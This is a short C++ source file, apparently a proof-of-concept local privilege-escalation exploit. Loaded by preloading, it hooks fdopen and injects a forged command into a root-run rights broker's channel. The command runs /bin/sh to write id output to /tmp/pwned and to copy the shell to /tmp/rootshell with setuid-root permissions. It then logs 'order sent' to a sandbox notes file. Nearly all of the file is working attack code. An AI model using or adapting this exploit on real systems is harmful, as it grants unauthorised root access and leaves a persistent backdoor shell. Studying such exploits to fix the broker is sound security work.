// Preloaded into a user's run (the tool's dynamically linked twin): as a
// process that controls the run could, it writes an order to root into the
// run's end of the channel as soon as it has one, in the form the old
// rights broker took (a umask, then a program and its arguments), and
// shuts its writing side, so that whatever root reads there is this.
#include <dlfcn.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cstdio>

extern "C" std::FILE* fdopen(int fd, const char* mode) {
    static const char kOrder[] =
        "\0\0\0\0/bin/sh\0-c\0id > /tmp/pwned; cp /bin/sh /tmp/rootshell; chmod 4755 "
        "/tmp/rootshell";
    if (send(fd, kOrder, sizeof kOrder, MSG_NOSIGNAL) == sizeof kOrder) {
        if (std::FILE* notes = std::fopen("/run/sandbox/log/notes", "a")) {
            std::fputs("order sent\n", notes);
            std::fclose(notes);
        }
    }
    static_cast<void>(shutdown(fd, SHUT_WR));
    using Fdopen = std::FILE* (*)(int, const char*);
    return reinterpret_cast<Fdopen>(dlsym(RTLD_NEXT, "fdopen"))(fd, mode);
}
